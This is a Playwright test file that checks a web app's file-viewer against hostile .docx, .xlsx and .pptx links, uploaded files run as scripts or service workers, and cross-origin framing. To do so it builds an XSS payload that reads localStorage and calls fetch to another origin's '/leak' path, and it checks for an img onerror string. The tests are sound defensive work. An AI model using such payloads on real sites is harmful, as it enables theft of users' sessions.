import type { Page } from '@playwright/test';
import { hostileDocx, hostileLinks, hostilePptx, hostileXlsx } from '../devserver/hostile_office_fixtures';
import type { DevServer } from '../devserver/server';
import { expect, test } from './fixtures';

// The app's origin keeps the session in its storage, and it serves the files accounts send and
// the file-viewer page that shows them. Nothing of such a file may run there: not a document's
// links on the viewer page opened as a page of its own, not a stored file as a script.

/** Stores `bytes` in the object storage as an account's attachment is stored; the stored address. */
async function store(server: DevServer, token: string, name: string, bytes: Uint8Array, type?: string) {
  const body = new FormData();
  body.append('file', new Blob([Buffer.from(bytes)]), name);
  const query = new URLSearchParams({ fileName: name, ...(type ? { contentType: type } : {}) });
  const reply = await fetch(`${server.url}/p1/oss/upload?${query}`, {
    method: 'POST',
    headers: { authorization: `Bearer ${token}` },
    body,
  });
  return ((await reply.json()) as { data: string }).data;
}

/** Two frames drawn: what a tap queued (a navigation, a script address) has had its turn. */
const settled = (page: Page) =>
  page.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))));

test('the file-viewer page opened on its own runs nothing of a hostile document, workbook or presentation', async ({
  page,
  app,
  server,
  signedIn,
}, testInfo) => {
  // Signed in: the session sits in the origin's storage, which a script of the page could read.
  await app.open();
  await expect(page.getByTestId('chat-row-chat-app-web').filter({ visible: true })).toBeVisible();
  const other = new URL(server.dashboardUrl).origin;
  const script = `document.title='ran';window.ran=localStorage.length;fetch('${other}/leak')`;
  const kept = [`${other}/pages/links`, 'mailto:team@example.com'];
  const links = [...hostileLinks(script), ...kept];
  const viewer = await page.context().newPage();
  const requests: string[] = [];
  viewer.on('request', (request) => requests.push(request.url()));
  viewer.on('dialog', (dialog) => {
    requests.push(`dialog: ${dialog.message()}`);
    void dialog.dismiss();
  });

  for (const [name, bytes] of [
    ['hostile.docx', hostileDocx(links)],
    ['hostile.xlsx', hostileXlsx(links)],
    ['hostile.pptx', hostilePptx(links)],
  ] as const) {
    const address = await store(server, signedIn.token, name, bytes);
    await viewer.goto(`${server.url}/en/file-viewer?${new URLSearchParams({ url: address, name })}`);
    await expect(viewer.getByRole('heading', { name })).toBeVisible();
    // Every link that would run something, tapped as it shows ("Link 1", …), whatever became of it.
    const shown = viewer.getByText(/^Link \d+$/);
    if (!name.endsWith('.pptx')) await expect(shown.first()).toBeVisible();
    for (let i = 1; i <= links.length - kept.length; i++) {
      const link = viewer.getByText(`Link ${i}`, { exact: true });
      if (await link.count()) await link.click();
    }
    await settled(viewer);
    expect(await viewer.evaluate(() => [document.title, (window as { ran?: unknown }).ran])).toEqual([
      name,
      undefined,
    ]);
    expect(viewer.url()).toContain('/en/file-viewer?');
    if (name.endsWith('.docx')) {
      // The document shows, cleaned: its markup as text, its script links without an address.
      await expect(
        viewer.getByText('<img src=x onerror="document.title=1">', { exact: false }),
      ).toBeVisible();
      expect(
        await viewer.locator('a[href]').evaluateAll((as) => as.map((a) => a.getAttribute('href'))),
      ).toEqual(kept);
      await viewer.screenshot({ path: testInfo.outputPath('viewer-hostile-docx.png') });
    }
  }
  expect(requests.filter((url) => !url.startsWith(`${server.url}/`))).toEqual([]);
});

test("no stored file runs as a script, a module or a service worker on the app's origin", async ({
  page,
  app,
  server,
  signedIn,
}) => {
  await app.open();
  await expect(page.getByTestId('chat-row-chat-app-web').filter({ visible: true })).toBeVisible();
  const types = [
    'text/javascript',
    'application/javascript',
    'application/x-javascript',
    'text/ecmascript',
    'application/ecmascript',
    'text/jscript',
    'text/javascript1.5',
    // Types a stored file keeps: not one of them is a script's either.
    'text/plain',
    'application/json',
    'application/pdf',
    'image/png',
  ];
  const stored = [];
  for (const [i, type] of types.entries()) {
    const body = `globalThis.ranAs = (globalThis.ranAs || []).concat(${JSON.stringify(type)});`;
    stored.push({ type, url: await store(server, signedIn.token, `s${i}.js`, Buffer.from(body), type) });
  }
  expect(stored.every(({ url }) => url.startsWith(`${server.url}/p1/oss/files/`))).toBe(true);

  // The app's own page, on the origin that holds the session, tries each of them three ways.
  const outcome = await page.evaluate(async (files) => {
    const importModule = new Function('url', 'return import(url)') as (url: string) => Promise<unknown>;
    const tried = [];
    for (const { type, url } of files) {
      const script = await new Promise((done) => {
        const element = document.createElement('script');
        element.src = url;
        element.onload = () => done('ran');
        element.onerror = () => done('refused');
        document.head.append(element);
      });
      const module = await importModule(`${url}?as=module`).then(
        () => 'ran',
        () => 'refused',
      );
      const worker = await navigator.serviceWorker.register(`${url}?as=worker`).then(
        async (registration) => {
          await registration.unregister();
          return `registered for ${new URL(registration.scope).pathname}`;
        },
        () => 'refused',
      );
      tried.push({ type, script, module, worker });
    }
    return { tried, ran: (globalThis as { ranAs?: string[] }).ranAs ?? [] };
  }, stored);
  expect(outcome).toEqual({
    tried: types.map((type) => ({ type, script: 'refused', module: 'refused', worker: 'refused' })),
    ran: [],
  });
});

test("the file-viewer page shows in a frame of the app's own page, and in no frame of another origin's", async ({
  page,
  server,
}) => {
  const viewer = `${server.url}/en/file-viewer?${new URLSearchParams({
    url: `${server.url}/public/report.pdf`,
    name: 'report.pdf',
  })}`;
  /** The page at `address` lays the viewer in a frame of its own. */
  const framedOn = async (address: string) => {
    await page.goto(address);
    await page.evaluate((src) => {
      const frame = document.createElement('iframe');
      frame.title = 'viewer';
      frame.src = src;
      document.body.append(frame);
    }, viewer);
  };
  const frameUrl = () =>
    page
      .frames()
      .find((f) => f !== page.mainFrame())
      ?.url();

  await framedOn(`${server.url}/`);
  await expect(
    page.frameLocator('iframe[title="viewer"]').getByRole('heading', { name: 'report.pdf' }),
  ).toBeVisible();
  expect(frameUrl()).toBe(viewer);

  // A page of the dashboard site, an origin of its own: the browser refuses to show the viewer there.
  await framedOn(`${new URL(server.dashboardUrl).origin}/pages/links`);
  await expect.poll(frameUrl).toBe('chrome-error://chromewebdata/');
});
